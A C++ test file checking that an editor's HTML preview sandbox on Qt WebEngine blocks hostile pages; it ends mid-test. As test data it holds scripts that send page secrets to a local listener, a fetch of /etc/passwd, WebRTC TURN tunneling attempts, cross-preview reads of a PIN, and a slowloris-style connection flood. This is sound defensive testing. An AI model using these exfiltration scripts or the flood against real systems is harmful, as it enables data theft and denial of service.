// In preview_engine_tests: the one program on the web engine, with the page in the main window as well.
// The preview page on the real web engine, linked into a program of its own, on a virtual X display
// with OpenGL in software as a desktop draws it: the page beside its document in one window, where
// the editor loses the focus while the engine joins the window; a page's close() only shows the alert, F5 and
// the context menu do nothing; a page reads no local file and no other previewed document, shows no
// other, sends no data of its own to another host and nothing from a peer connection; its scripts
// run as written; a script that keeps raising alerts is silenced; and the engine's proxy serves only
// its own user, at a bounded cost to whatever else connects to it.
#include "tests/mainwindow/MainWindowFixture.h"
#include "tests/support/EventPump.h"
#include "tests/support/LeakCheck.h"
#include "tests/support/ModalAnswerer.h"
#include "tests/support/TestHome.h"
#include "tests/support/XvfbServer.h"

#include "engine/EditorStrings.h"
#include "engine/EngineStartup.h"
#include "editor/MorvaEditorSP.h"
#include "tools/PreviewProxy.h"
#include "tools/PreviewSource.h"
#include "tools/PreviewWebEngine.h"
#include "mainwindow/TBXMorvaPreviewPanel.h"
#include "mainwindow/TabSets.h"

#include <QApplication>
#include <QBoxLayout>
#include <QCheckBox>
#include <QContextMenuEvent>
#include <QCursor>
#include <QDir>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QFile>
#include <QImage>
#include <QKeyEvent>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QNetworkDatagram>
#include <QUdpSocket>
#include <QWebEngineUrlRequestInfo>
#include <QWebEngineView>
#include <gtest/gtest.h>

#include <cstring>
#include <memory>
#include <optional>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/wait.h>
#include <time.h>
#include <unistd.h>

namespace {

// The engine's first start in software takes a while on a loaded machine: the tests' one generous
// bound, which only a failing test waits out.
constexpr int kEngineWaitMs = kWaitCapMs;

// A host on this machine that answers every request with "not found" and keeps each request line.
class TListeningHost {
public:
    TListeningHost() {
        Ready = Server.listen(QHostAddress::LocalHost);
        QObject::connect(&Server, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* Peer = Server.nextPendingConnection()) {
                ++Connections;
                QObject::connect(Peer, &QTcpSocket::readyRead, [this, Peer] {
                    Requests << QString::fromLatin1(Peer->readLine()).trimmed();
                    Peer->write("HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n");
                    Peer->disconnectFromHost();
                });
            }
        });
    }
    QByteArray Address() const { return "http://127.0.0.1:" + QByteArray::number(Server.serverPort()); }

    quint16 Port() const { return Server.serverPort(); }

    bool Ready = false;
    int Connections = 0;
    QStringList Requests;

private:
    QTcpServer Server;
};

// The descriptors this process holds.
int OpenDescriptors() {
    int Count = 0;
    for (QDirIterator Entries(QStringLiteral("/proc/self/fd"), QDir::Files | QDir::System); Entries.hasNext(); Entries.next())
        ++Count;
    return Count;
}

// The port of the proxy the engine was started with.
quint16 EngineProxyPort() {
    const QRegularExpressionMatch Found = QRegularExpression(QStringLiteral("--proxy-server=http://127\\.0\\.0\\.1:(\\d+)"))
                                              .match(qEnvironmentVariable("QTWEBENGINE_CHROMIUM_FLAGS"));
    return Found.hasMatch() ? static_cast<quint16>(Found.captured(1).toUInt()) : 0;
}

// What another process, holding connections to a port, saw of them.
struct THeld {
    int Opened = 0;
    int Closed = 0; // by the other side, or refused
    int Error = 0;  // why no more could be opened
};

// The body of that process: it opens Idle connections that send nothing, Dripping ones that send a
// request head a byte a second, and Long ones that send just under 64 KiB of a head without its
// end, keeps them for Seconds, and then until the other side has closed every one (within the tests'
// generous bound, which a loaded machine's late timers cannot outlast), and writes what it saw to
// Report. Forked from a process with threads, it calls only what is safe there.
[[noreturn]] void HoldConnections(quint16 Port, int Idle, int Dripping, int Long, int Seconds, int Report) {
    constexpr int kMost = 2048;
    constexpr int kLongHead = 64 * 1024 - 100;
    static pollfd Polled[kMost];
    static int Sent[kMost];
    static char Filler[4096];
    for (char& C : Filler)
        C = 'a';
    rlimit Limit{};
    getrlimit(RLIMIT_NOFILE, &Limit);
    Limit.rlim_cur = Limit.rlim_max;
    setrlimit(RLIMIT_NOFILE, &Limit);
    sockaddr_in Address{};
    Address.sin_family = AF_INET;
    Address.sin_port = htons(Port);
    Address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    const int Total = Idle + Dripping + Long < kMost ? Idle + Dripping + Long : kMost;
    THeld Seen;
    for (int i = 0; i < Total; ++i) {
        const int Socket = socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK, 0);
        if (Socket < 0) {
            Seen.Error = errno;
            break;
        }
        connect(Socket, reinterpret_cast<const sockaddr*>(&Address), sizeof Address);
        Polled[i] = {Socket, POLLIN, 0};
        ++Seen.Opened;
        // A few at a time, as the listening queue takes them: none waits to be taken in.
        if (i % 25 == 24)
            poll(nullptr, 0, 20);
    }
    const auto Now = [] {
        timespec T{};
        clock_gettime(CLOCK_MONOTONIC, &T);
        return T.tv_sec * 1000 + T.tv_nsec / 1000000;
    };
    const long Start = Now();
    long LastDrip = Start;
    char Sink[4096];
    const long Held = Seconds * 1000L;
    while (Now() - Start < Held || (Seen.Closed < Seen.Opened && Now() - Start < Held + kWaitCapMs)) {
        poll(Polled, static_cast<nfds_t>(Seen.Opened), 100);
        const bool Drip = Now() - LastDrip >= 1000;
        if (Drip)
            LastDrip = Now();
        for (int i = 0; i < Seen.Opened; ++i) {
            if (Polled[i].fd < 0)
                continue;
            bool Gone = false;
            if (Polled[i].revents & (POLLIN | POLLHUP | POLLERR)) {
                const ssize_t Read = read(Polled[i].fd, Sink, sizeof Sink);
                Gone = Read == 0 || (Read < 0 && errno != EAGAIN && errno != EWOULDBLOCK);
            }
            if (!Gone && i >= Idle && i < Idle + Dripping && Drip)
                Gone = send(Polled[i].fd, "G", 1, MSG_NOSIGNAL) < 0 && (errno == EPIPE || errno == ECONNRESET);
            if (!Gone && i >= Idle + Dripping && Sent[i] < kLongHead) {
                const int Left = kLongHead - Sent[i];
                const ssize_t Written = send(Polled[i].fd, Filler, Left < int(sizeof Filler) ? Left : sizeof Filler, MSG_NOSIGNAL);
                if (Written > 0)
                    Sent[i] += static_cast<int>(Written);
            }
            if (Gone) {
                close(Polled[i].fd);
                Polled[i].fd = -1;
                ++Seen.Closed;
            }
        }
    }
    [[maybe_unused]] const ssize_t Written = write(Report, &Seen, sizeof Seen);
    _exit(0);
}

// That process, started.
class TConnectionHolder {
public:
    bool Start(quint16 Port, int Idle, int Dripping, int Long, int Seconds) {
        int Pipe[2];
        if (pipe(Pipe) != 0)
            return false;
        FProcess = fork();
        if (FProcess == 0) {
            close(Pipe[0]);
            HoldConnections(Port, Idle, Dripping, Long, Seconds, Pipe[1]);
        }
        close(Pipe[1]);
        FReport = Pipe[0];
        return FProcess > 0;
    }
    // Whether it has ended; then Seen holds what it saw.
    bool Ended(THeld& Seen) {
        int Status = 0;
        if (FProcess <= 0 || waitpid(FProcess, &Status, WNOHANG) != FProcess)
            return false;
        FProcess = 0;
        return read(FReport, &Seen, sizeof Seen) == sizeof Seen;
    }
    ~TConnectionHolder() {
        if (FProcess > 0) {
            kill(FProcess, SIGKILL);
            waitpid(FProcess, nullptr, 0);
        }
        if (FReport >= 0)
            close(FReport);
    }

private:
    pid_t FProcess = 0;
    int FReport = -1;
};

// Reads everything the proxy at Port answers Head, until it closes the connection.
QByteArray AskProxy(quint16 Port, const QByteArray& Head, QByteArray AfterAnswer = QByteArray()) {
    QTcpSocket Client;
    Client.connectToHost(QHostAddress::LocalHost, Port);
    // A connection refused at once ends before it is seen standing: its answer is empty.
    if (!PumpUntil([&] { return Client.state() == QAbstractSocket::ConnectedState ||
                                Client.state() == QAbstractSocket::UnconnectedState; }))
        return "no connection";
    Client.write(Head);
    QByteArray Answer;
    QObject::connect(&Client, &QTcpSocket::readyRead, [&] {
        Answer += Client.readAll();
        if (!AfterAnswer.isEmpty() && Answer.contains("\r\n\r\n"))
            Client.write(std::exchange(AfterAnswer, QByteArray()));
    });
    PumpUntil([&] { return Client.state() == QAbstractSocket::UnconnectedState; });
    return Answer + Client.readAll();
}

// A window with a document and, beside it, a page previewing the document on the engine. The
// document has the focus when the page makes its browser.
class PreviewEngineTest : public testing::Test {
protected:
    void SetUp() override {
        InitializeEngine();
        InstallPreviewEngine([](QString&) { return &kWebPreviewEngine; });
        Editor = new TMorvaEditorSP(&Window);
        Editor->FFileName = Folder.path() + QStringLiteral("/page.html");
        Page = new TTBXMorvaPreviewPanel(&Window);
        auto* Row = new QHBoxLayout(&Window);
        Row->addWidget(Editor, 1);
        Row->addWidget(Page, 1);
        Window.resize(1000, 500);
        Window.show();
        Window.activateWindow();
        Editor->setFocus();
        ASSERT_TRUE(PumpUntil([&] { return Editor->hasFocus(); }));
        Page->CreateContents();
        Web = qobject_cast<TWebPreviewBrowser*>(Page->Browser());
        ASSERT_TRUE(Web) << "the engine's browser was not made: " << PreviewEngineRefusal().toStdString();
        QObject::connect(Web->WebPage(), &QWebEnginePage::loadStarted, [this] { ++Started; });
        QObject::connect(Web->WebPage(), &QWebEnginePage::loadFinished, [this](bool) {
            if (Web->WebPage()->url().scheme() == QStringLiteral("quillet-preview"))
                ++Finished;
        });
    }

    // Shows the text and waits until the engine completed it.
    void Preview(const QByteArray& Text) {
        Editor->Lines()->SetText(Text.toStdString());
        Refresh();
    }

    // Shows the document's current text again and waits until the engine completed it.
    void Refresh() {
        const int Before = Finished;
        UpdateHTMLPreview(Page, Editor, false);
        ASSERT_TRUE(PumpUntil([&] { return Finished > Before; }, kEngineWaitMs));
    }

    QVariant Evaluate(const QString& Script) {
        QVariant Answer;
        bool Done = false;
        Web->WebPage()->runJavaScript(Script, [&](const QVariant& Result) {
            Answer = Result;
            Done = true;
        });
        PumpUntil([&] { return Done; }, kEngineWaitMs);
        return Answer;
    }

    // Waits until the page's scripts put their answer into the title ("done:..."), and gives it.
    QString AwaitAnswer() {
        PumpUntil([&] { return Web->WebPage()->title().startsWith(QStringLiteral("done:")); });
        return Web->WebPage()->title().mid(5);
    }

    QTemporaryDir Folder;
    QWidget Window;
    TMorvaEditorSP* Editor = nullptr;
    TTBXMorvaPreviewPanel* Page = nullptr;
    TWebPreviewBrowser* Web = nullptr;
    int Started = 0;
    int Finished = 0; // sources completed
};

TEST_F(PreviewEngineTest, TheDocumentIsEditedBesideItsPageAndThePageCloses) {
    Preview("<html><body><p id=x>\x93\xFA\x96\x7B\x8C\xEA</p></body></html>");
    EXPECT_EQ(Evaluate(QStringLiteral("document.getElementById('x').textContent.trim()")).toString(), QStringLiteral("日本語"));
    // The window is made anew as the engine joins it: without a window manager it is activated again.
    for (int Turn = 0; Turn < 3; ++Turn) {
        Window.activateWindow();
        Page->FocusPanel();
        ASSERT_TRUE(PumpUntil([&] { return Web->View()->isAncestorOf(QApplication::focusWidget()); }));
        EXPECT_FALSE(Editor->CaretVisible());
        Editor->setFocus();
        ASSERT_TRUE(PumpUntil([&] { return Editor->hasFocus(); }));
        EXPECT_TRUE(Editor->CaretVisible());
        Editor->SetSelText("<p class=t>" + std::to_string(Turn) + "</p>");
        Refresh();
        EXPECT_EQ(Evaluate(QStringLiteral("document.querySelectorAll('p.t').length")).toInt(), Turn + 1);
    }
    delete Page;
    PumpFor(300);
    EXPECT_TRUE(Window.isVisible());
    EXPECT_TRUE(Editor->hasFocus());
}

TEST_F(PreviewEngineTest, ClosingThePageOnlyShowsTheAlertInTheMessageBox) {
    Preview("<html><body><p id=x>\x93\xFA\x96\x7B\x8C\xEA</p></body></html>");
    EXPECT_EQ(Evaluate(QStringLiteral("document.getElementById('x').textContent.trim()")).toString(), QStringLiteral("日本語"));
    ModalAnswerer Answers({mrOk});
    Evaluate(QStringLiteral("close(); 'asked'"));
    ASSERT_TRUE(PumpUntil([&] { return !Answers.Texts.empty(); }));
    EXPECT_TRUE(Answers.Texts[0].contains(QStringLiteral("JavaScriptのCloseメソッドが正常に実行されました。")))
        << Answers.Texts[0].toStdString();
    EXPECT_TRUE(Answers.Texts[0].contains(QStringLiteral("JavaScriptによるCloseはできません")));
    EXPECT_EQ(Web->WebPage()->url().scheme(), QStringLiteral("quillet-preview"));
    EXPECT_TRUE(Page->IsPreviewReady());
}

TEST_F(PreviewEngineTest, F5AndTheContextMenuDoNothing) {
    Preview("<p>still</p>");
    const int Before = Started;
    QWidget* Target = Web->View()->focusProxy() ? Web->View()->focusProxy() : Web->View();
    Target->setFocus();
    QKeyEvent Press(QEvent::KeyPress, Qt::Key_F5, Qt::NoModifier);
    QKeyEvent Release(QEvent::KeyRelease, Qt::Key_F5, Qt::NoModifier);
    QApplication::sendEvent(Target, &Press);
    QApplication::sendEvent(Target, &Release);
    QContextMenuEvent Menu(QContextMenuEvent::Mouse, QPoint(20, 20), Target->mapToGlobal(QPoint(20, 20)));
    QApplication::sendEvent(Target, &Menu);
    PumpFor(1500);
    EXPECT_EQ(Started, Before);
    EXPECT_EQ(QApplication::activePopupWidget(), nullptr);
    EXPECT_EQ(Web->View()->contextMenuPolicy(), Qt::NoContextMenu);
}

TEST_F(PreviewEngineTest, APageSendsNoScriptOrDataOfItsOwnToAnotherHost) {
    TListeningHost Host;
    ASSERT_TRUE(Host.Ready);
    const QByteArray Address = Host.Address();
    // The markup's picture may come once the user allows other hosts; the script, the data request,
    // every address a script makes up with the page's text in it, and every address the page lists
    // where nothing loads it (a comment, a template, a script, another attribute), which a script
    // could pick among to spell out data, never go out, as a picture, a style sheet or otherwise.
    QByteArray Listed;
    for (const char* Name : {"c0", "c1"})
        Listed += "<!-- <img src=\"" + Address + "/" + Name + "\"> -->";
    Listed += "<template><img src=\"" + Address + "/t0\"></template><p data-u=\"" + Address + "/a0\">" +
              "<script>var unused='<img src=\"" + Address + "/s0\">';</script>";
    Editor->Lines()->SetText(("<html><head><script src=\"" + Address + "/x.js\"></script></head><body><p id=s>secret</p>"
            "<img src=\"" + Address + "/p.png\">" + Listed +
            "<script>var d=document.getElementById('s').textContent;"
            "new Image().src='" + Address + "/i?'+d;"
            "['c1','t0','a0','s0'].forEach(function(n){new Image().src='" + Address + "/'+n;});"
            "var l=document.createElement('link');l.rel='stylesheet';l.href='" + Address + "/c?'+d;"
            "document.head.appendChild(l);"
            "navigator.sendBeacon('" + Address + "/b',d);"
            "fetch('" + Address + "/data?'+d).then(function(){document.title='done:sent';},"
            "function(){document.title='done:refused';});</script>"
            "</body></html>").toStdString());
    Refresh();
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("refused"));
    PumpFor(1500);
    const int Before = Finished;
    EXPECT_EQ(Host.Connections, 0) << "nothing goes out until the user allows it: " << Host.Requests.join(u',').toStdString();
    Page->RemoteLoadBox->click(); // reloads
    ASSERT_TRUE(PumpUntil([&] { return Finished > Before; }, kEngineWaitMs));
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("refused"));
    PumpUntil([&] { return Host.Requests.contains(QStringLiteral("GET /p.png HTTP/1.1")); });
    PumpFor(1000);
    EXPECT_TRUE(Host.Requests.contains(QStringLiteral("GET /p.png HTTP/1.1"))) << Host.Requests.join(u',').toStdString();
    for (const QString& Request : Host.Requests)
        EXPECT_TRUE(Request.contains(QStringLiteral("/p.png"))) << Request.toStdString();
}

// Another process (another user's, say) opens a thousand connections to the engine's proxy that
// send nothing, some that drip a head and some that send one just short of the longest: the proxy
// keeps a bounded number, cuts each within its head's deadline, and the editor answers keys at once.
TEST_F(PreviewEngineTest, ConnectionsOfAnotherProcessCostTheEditorNothingLasting) {
    Preview("<p>shown</p>");
    const quint16 Port = EngineProxyPort();
    ASSERT_NE(Port, 0);
    const int Before = OpenDescriptors();
    constexpr int kHeldSeconds = TPreviewProxy::kHeadDeadlineMs / 1000 + 5;
    TConnectionHolder Holder;
    ASSERT_TRUE(Holder.Start(Port, 1000, 20, 10, kHeldSeconds));
    int Most = Before;
    qint64 SlowestKey = 0;
    THeld Seen;
    QElapsedTimer Held;
    Held.start();
    for (int Key = 0; !Holder.Ended(Seen) && Held.elapsed() < kHeldSeconds * 1000 + kWaitCapMs + 10000; PumpFor(200)) {
        Most = std::max(Most, OpenDescriptors());
        if (Held.elapsed() < 1500 || Key >= 10)
            continue;
        // A key typed into the document while the connections are held.
        const std::string Text = Editor->GetDocumentText(false);
        QElapsedTimer Typed;
        Typed.start();
        QCoreApplication::postEvent(Editor, new QKeyEvent(QEvent::KeyPress, Qt::Key_X, Qt::NoModifier, QStringLiteral("x")));
        ASSERT_TRUE(PumpUntil([&] { return Editor->GetDocumentText(false) != Text; }));
        SlowestKey = std::max(SlowestKey, Typed.elapsed());
        ++Key;
    }
    ASSERT_EQ(Seen.Opened, 1030) << "the holding process opened no more: " << std::strerror(Seen.Error);
    EXPECT_EQ(Seen.Closed, Seen.Opened) << "connections the proxy kept past its deadline";
    EXPECT_LE(Most, Before + TPreviewProxy::kMostConnections + 32);
    // Tens of milliseconds in the optimised build, more with the sanitizers on a loaded machine; a key
    // that waited for a held connection would wait out the connection's deadline.
    EXPECT_LT(SlowestKey, TPreviewProxy::kHeadDeadlineMs);
    std::printf("descriptors %d, at most %d while held; slowest key %lld ms\n", Before, Most,
                static_cast<long long>(SlowestKey));
    PumpFor(500);
    EXPECT_LE(OpenDescriptors(), Before + 8);
}

// With other hosts allowed, a frame made by script has a peer connection whose relay over TCP is the
// host and port of a picture the page lists: its tunnel is no load of the page's, and the relay hears
// nothing.
TEST_F(PreviewEngineTest, APeerConnectionFindsNoTunnelWhenOtherHostsAreAllowed) {
    TListeningHost Relay;
    ASSERT_TRUE(Relay.Ready);
    const QByteArray Server = "127.0.0.1:" + QByteArray::number(Relay.Port());
    Editor->Lines()->SetText(("<html><body><img src=\"https://" + Server + "/p.png\"><script>"
            "window.onload=function(){var f=document.createElement('iframe');document.body.appendChild(f);"
            "try{var c=new f.contentWindow.RTCPeerConnection({iceServers:[{urls:'turn:" + Server +
            "?transport=tcp',username:'secret-of-the-page',credential:'c'}]});"
            "c.createDataChannel('d');c.createOffer().then(function(o){c.setLocalDescription(o);});"
            "document.title='done:made';}catch(e){document.title='done:none';}};</script></body></html>").toStdString());
    Refresh();
    const int Before = Finished;
    Page->RemoteLoadBox->click(); // reloads
    ASSERT_TRUE(PumpUntil([&] { return Finished > Before; }, kEngineWaitMs));
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("made"));
    PumpFor(5000);
    // The picture's load may come, as a secure connection; nothing else does.
    for (const QString& Request : Relay.Requests)
        EXPECT_TRUE(Request.startsWith(QChar(0x16))) << Request.toStdString();
    EXPECT_FALSE(Relay.Requests.join(QString()).contains(QStringLiteral("secret-of-the-page")));
}

// A page's script sends its top frame to another preview's address: the page stays with its own.
TEST_F(PreviewEngineTest, APageShowsOnlyTheDocumentItWasGiven) {
    TWebPreviewBrowser Other(&Window);
    bool OtherDone = false;
    Other.OnDocumentComplete = [&] { OtherDone = true; };
    Other.LoadSource("<p>PIN=4711</p>", 1, QString(), false);
    ASSERT_TRUE(PumpUntil([&] { return OtherDone; }, kEngineWaitMs));
    const QUrl Private = Other.WebPage()->url();
    const QUrl Own = [&] {
        Preview("<p>attacker</p>");
        return Web->WebPage()->url();
    }();
    Evaluate(QStringLiteral("location='%1';'sent'").arg(Private.toString()));
    Evaluate(QStringLiteral("document.body.insertAdjacentHTML('beforeend','<a id=l href=\"%1\" target=_top>x</a>');"
                            "document.getElementById('l').click();'clicked'").arg(Private.toString()));
    PumpFor(2000);
    EXPECT_EQ(Web->WebPage()->url(), Own);
    EXPECT_EQ(Evaluate(QStringLiteral("document.body.textContent.indexOf('PIN')")).toInt(), -1);
    // Its own document still shows again.
    Preview("<p id=x>again</p>");
    EXPECT_EQ(Evaluate(QStringLiteral("document.getElementById('x').textContent.trim()")).toString(), QStringLiteral("again"));
}

TEST_F(PreviewEngineTest, AScriptHoldingALessThanSignRuns) {
    Preview("<html><body><script>var k=3,s='a<b>c';if(k<=4&&s.length==5){document.title='done:ran';}</script></body></html>");
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("ran"));
}

TEST_F(PreviewEngineTest, APageReadsNoLocalFileAndShowsThePicturesOfItsFolder) {
    QImage Picture(4, 3, QImage::Format_RGB32);
    Picture.fill(Qt::red);
    ASSERT_TRUE(Picture.save(Folder.filePath(QStringLiteral("pic.png"))));
    ASSERT_TRUE(QDir(Folder.path()).mkdir(QStringLiteral("sub")));
    ASSERT_TRUE(Picture.save(Folder.filePath(QStringLiteral("sub/deep.png"))));
    QFile Secret(Folder.filePath(QStringLiteral("secret.txt")));
    ASSERT_TRUE(Secret.open(QIODevice::WriteOnly) && Secret.write("secret") == 6);
    Secret.close();
    QTemporaryDir Outside;
    ASSERT_TRUE(Picture.save(Outside.filePath(QStringLiteral("out.png"))));
    const QByteArray Files = QUrl::fromLocalFile(Folder.path()).toEncoded();
    // Each way of reading a file answers "no" when it fails and the file's text when it succeeds.
    Preview("<html><body><img id=a src=\"pic.png\"><img id=b src=\"sub/deep.png\">"
            "<img id=c src=\"" + QUrl::fromLocalFile(Outside.filePath(QStringLiteral("out.png"))).toEncoded() + "\">"
            "<iframe id=f src=\"secret.txt\"></iframe><script>"
            "function byFetch(u){return fetch(u).then(function(r){return r.text();},function(){return 'no';});}"
            "function byXhr(u){return new Promise(function(done){var x=new XMLHttpRequest();"
            "x.onload=function(){done(x.responseText);};x.onerror=function(){done('no');};"
            "try{x.open('GET',u);x.send();}catch(e){done('no');}});}"
            "function frameText(){try{var d=document.getElementById('f').contentDocument;"
            "return d&&d.body&&d.body.textContent.indexOf('secret')>=0?'read':'no';}catch(e){return 'no';}}"
            "window.onload=function(){Promise.all([byFetch('file:///etc/passwd'),byXhr('file:///etc/passwd'),"
            "byFetch('" + Files + "/secret.txt'),byXhr('" + Files + "/secret.txt'),byFetch('" + Files + "/')])"
            ".then(function(r){var i=function(n){return document.getElementById(n).naturalWidth;};"
            "document.title='done:'+r.map(function(t){return t.length>12?'read':t;}).join(',')+','+frameText()+"
            "','+i('a')+','+i('b')+','+i('c');});};"
            "</script></body></html>");
    EXPECT_EQ(AwaitAnswer(), QStringLiteral("no,no,no,no,no,no,4,4,0"));
}

TEST_F(PreviewEngineTest, APeerConnectionSendsNothingWhicheverFrameMakesIt) {
    TListeningHost Relay; // a relay over TCP
    ASSERT_TRUE(Relay.Ready);
    QUdpSocket Stun;
    ASSERT_TRUE(Stun.bind(QHostAddress::LocalHost, 0));
    int Packets = 0;
    QObject::connect(&Stun, &QUdpSocket::readyRead, [&] {
        while (Stun.hasPendingDatagrams()) {
            Stun.receiveDatagram();
            ++Packets;
        }
    });
    const QByteArray Server = "127.0.0.1:" + QByteArray::number(Stun.localPort());
    const QByteArray TcpServer = "127.0.0.1:" + QByteArray::number(Relay.Port());
    // The page's document has no peer connection; frames it makes without a request still do, and
    // try too, over UDP and over TCP.
    const QByteArray Connect = "function connect(w){try{var c=new w.RTCPeerConnection({iceServers:[{urls:'stun:" + Server +
                               "'},{urls:'turn:" + Server + "',username:'u',credential:'c'},"
                               "{urls:'turn:" + TcpServer + "?transport=tcp',username:'u',credential:'c'}]});"
                               "c.createDataChannel('d');c.createOffer().then(function(o){c.setLocalDescription(o);});"
                               "return 'made';}catch(e){return 'none';}}";
    Preview("<html><body><iframe id=s srcdoc=\"<p>s</p>\"></iframe><script>" + Connect +
            "window.onload=function(){var f=document.createElement('iframe');document.body.appendChild(f);"
            "document.title='done:'+[connect(window),connect(f.contentWindow),"
            "connect(document.getElementById('s').contentWindow)].join(',');};</script></body></html>");
    // A frame that the page made itself has one.
    const QString Made = AwaitAnswer();
    EXPECT_TRUE(Made.startsWith(QStringLiteral("none,")) && Made.contains(QStringLiteral("made"))) << Made.toStdString();
    PumpFor(3000);
    EXPECT_EQ(Packets, 0);
    EXPECT_EQ(Relay.Connections, 0);
}

TEST_F(PreviewEngineTest, AScriptRaisingAlertsWithoutEndIsSilencedAndItsPageCloses) {
    ModalAnswerer Answers({});
    Preview("<html><body><script>setTimeout(function(){for(;;)alert('again');},200);</script></body></html>");
    ASSERT_TRUE(PumpUntil([&] { return Answers.Texts.size() >= 3; }, kEngineWaitMs));
    PumpFor(1000);
    EXPECT_EQ(Answers.Texts.size(), 3u);
    for (const QString& Text : Answers.Texts)
        EXPECT_TRUE(Text.contains(QStringLiteral("again"))) << Text.toStdString();
    QElapsedTimer Closing;
    Closing.start();
    delete Page;
    PumpFor(100);
    EXPECT_LT(Closing.elapsed(), 1000);
    EXPECT_EQ(Answers.Texts.size(), 3u);
    EXPECT_TRUE(Window.isVisible());
}

// The main window with its two tab sets, each with a preview page on the engine, and its hint router
// watching every event, the engine's own included.
class PreviewInTheWindow : public MainWindowTest {
protected:
    void SetUp() override {
        MainWindowTest::SetUp();
        InitializeEngine();
        InstallPreviewEngine([](QString&) { return &kWebPreviewEngine; });
    }

    TMorvaEditorSP* Open(const char* Name, const QByteArray& Text) {
        TMorvaEditorSP* Editor = Form->NewEditor(WriteTestFile(Dir, Name, Text));
        EXPECT_TRUE(PumpUntil([&] { return Editor && !Editor->FLoading; }));
        return Editor;
    }
};

TEST_F(PreviewInTheWindow, ThePreviewsOfTwoTabSetsReadNothingOfEachOther) {
    TListeningHost Host;
    ASSERT_TRUE(Host.Ready);
    MakeForm();
    ShowAndSettle(*Form);
    TMorvaEditorSP* Attacker = Open("attacker.html", "<p>attacker</p>");
    TMorvaEditorSP* Private = Open("private.html", "<html><body><p>PIN=4711 salary=99000</p></body></html>");
    ASSERT_TRUE(Attacker && Private);
    Form->SeparateTabSets(true);
    ASSERT_TRUE(Form->FTabSets->HasSecondTabSet());
    const TTabItem Item = Form->FTabSets->GetEditorTabItem(Private);
    ASSERT_TRUE(Item);
    Item.TabSet->setCurrentIndex(Item.Index);
    Private->setFocus();
    ASSERT_TRUE(PumpUntil([&] { return Form->GetActiveEditor() == Private; }));
    Form->FTabSets->TogglePreviewPage(); // both sets preview the private page
    const auto Pages = Form->findChildren<TTBXMorvaPreviewPanel*>();
    ASSERT_EQ(Pages.size(), 2);
    const auto WebOf = [](TTBXMorvaPreviewPanel* Page) { return qobject_cast<TWebPreviewBrowser*>(Page->Browser()); };
    ASSERT_TRUE(WebOf(Pages[0]) && WebOf(Pages[1]));
    // Whether the page comes to show the text.
    const auto Shows = [&](TTBXMorvaPreviewPanel* Page, const char* Text) {
        QElapsedTimer Waited;
        Waited.start();
        for (; Waited.elapsed() < kEngineWaitMs; PumpFor(100)) {
            const auto Shown = std::make_shared<std::optional<QString>>(); // outlives a late answer
            WebOf(Page)->WebPage()->toPlainText([Shown](const QString& Answer) { *Shown = Answer; });
            PumpUntil([&] { return Shown->has_value(); }, 2000);
            if (Shown->value_or(QString()).contains(QLatin1String(Text)))
                return true;
        }
        return false;
    };
    ASSERT_TRUE(Shows(Pages[0], "PIN=4711") && Shows(Pages[1], "PIN=4711"));

    // The first set's preview turns to the attacker's page, whose script knows the other preview's
    // address and tries it in a frame and by fetch, and would send what it read to the listener.
    TTBXMorvaPreviewPanel* Left = Form->FTabSets->GetPanelTabItem(Pages[0]).TabSet == Form->FFirstTab ? Pages[0] : Pages[1];
    TTBXMorvaPreviewPanel* Right = Left == Pages[0] ? Pages[1] : Pages[0];
    const QByteArray Target = WebOf(Right)->WebPage()->url().toEncoded();
    Attacker->Lines()->SetText(("<html><body><iframe id=f src=\"" + Target + "\"></iframe><script>"
            "function framed(){try{var d=document.getElementById('f').contentDocument;"
            "return d&&d.body?d.body.textContent:'';}catch(e){return '';}}"
            "window.onload=function(){fetch('" + Target + "').then(function(r){return r.text();},function(){return '';})"
            ".then(function(t){var f=framed();new Image().src='" + Host.Address() + "/?'+encodeURIComponent(t+f);"
            "document.title='done:'+(t.indexOf('PIN')>=0?'read':'no')+','+(f.indexOf('PIN')>=0?'read':'no');});};"
            "</script></body></html>").toStdString());
    Left->SetDocumentList({Private, Attacker});
    Left->DocumentListBox->activated(1);
    TWebPreviewPage* Page = WebOf(Left)->WebPage();
    ASSERT_TRUE(PumpUntil([&] { return Page->title().startsWith(QStringLiteral("done:")); }, kEngineWaitMs));
    EXPECT_EQ(Page->title(), QStringLiteral("done:no,no"));
    // The mouse goes over the page, as the user reads it: the engine delivers it as hover events.
    QWidget* View = WebOf(Left)->View();
    for (int Step = 0; Step < 20; ++Step) {
        QCursor::setPos(View->mapToGlobal(QPoint(10 + Step * 15, 10 + Step * 10)));
        PumpFor(50);
    }
    PumpFor(500);
    EXPECT_EQ(Host.Connections, 0) << Host.Requests.join(u',').toStdString();
    EXPECT_TRUE(Shows(Right, "PIN=4711"));
}

// The proxy serves the connections of its own user alone, and answers each refusal before it closes.
TEST(PreviewProxy, OnlyItsUsersConnectionsAreServedAndEveryRefusalIsAnswered) {
    TListeningHost Host;
    ASSERT_TRUE(Host.Ready);
    const auto Allowed = [](const QUrl& Address, bool Tunnel) { return !Tunnel && Address.path() == QStringLiteral("/ok"); };
    TPreviewProxy Proxy(Allowed, nullptr);
    ASSERT_TRUE(Proxy.Listen());
    const QByteArray Get = "GET " + Host.Address() + "/ok HTTP/1.1\r\nHost: x\r\n";
    const struct {
        const char* Name;
        QByteArray Head;
        QByteArray Answer;
    } Cases[] = {
        {"an address not allowed", "GET " + Host.Address() + "/no HTTP/1.1\r\n\r\n", "HTTP/1.1 403 Forbidden\r\n"},
        {"a request not passed", "POST " + Host.Address() + "/ok HTTP/1.1\r\n\r\n", "HTTP/1.1 403 Forbidden\r\n"},
        {"a head too long", Get + "X: " + QByteArray(TPreviewProxy::kLongestHead, 'a'), "HTTP/1.1 431 "},
        {"passed", Get + "\r\n", "HTTP/1.0 404 Not Found\r\n"},
    };
    for (const auto& Case : Cases)
        EXPECT_TRUE(AskProxy(Proxy.Port(), Case.Head).startsWith(Case.Answer)) << Case.Name;
